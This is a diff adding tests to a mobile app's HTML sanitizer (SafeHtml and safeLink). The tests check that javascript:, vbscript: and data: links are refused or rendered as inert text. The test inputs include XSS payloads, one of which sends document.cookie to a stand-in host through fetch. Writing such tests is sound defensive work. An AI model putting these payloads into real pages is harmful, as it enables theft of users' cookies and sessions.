@@ -49,6 +49,18 @@ describe('SafeHtml', () => {
     expect(screen.queryByRole('link', { name: 'bad' })).toBeNull();
   });
 
+  // On the phone the linking adapter opens whatever it is handed: this is the only check.
+  it.each([
+    'javascript:alert(document.cookie)//https://example.com/a',
+    'JavaScript:fetch("https://example.com/steal?"+document.cookie)',
+    'vbscript:msgbox("https://example.com")',
+  ])('draws a link to %s as text that opens nothing', (href) => {
+    render(<SafeHtml html={`<a href='${href}'>prize</a>`} />);
+    expect(screen.queryByRole('link', { name: 'prize' })).toBeNull();
+    fireEvent.press(screen.getByText('prize'));
+    expect(openedURLs).toEqual([]);
+  });
+
   it('shows the fallback for empty or tag-only HTML', () => {
     const { rerender } = render(<SafeHtml html={null} fallback="No agenda" />);
     expect(screen.getByText('No agenda')).toBeTruthy();
@@ -109,6 +121,10 @@ describe('safeLink', () => {
     ['mailto:?subject=hi', null],
     ['javascript:alert(1)', null],
     [' java\tscript:alert(1)', null],
+    // A refused scheme stays refused whatever follows it.
+    ['javascript:alert(1)//https://a.example', null],
+    ['javascript:location="https://a.example"', null],
+    ['data:text/html,<a href="https://a.example">', null],
     ['data:text/html,x', null],
     ['/relative', null],
     [undefined, null],
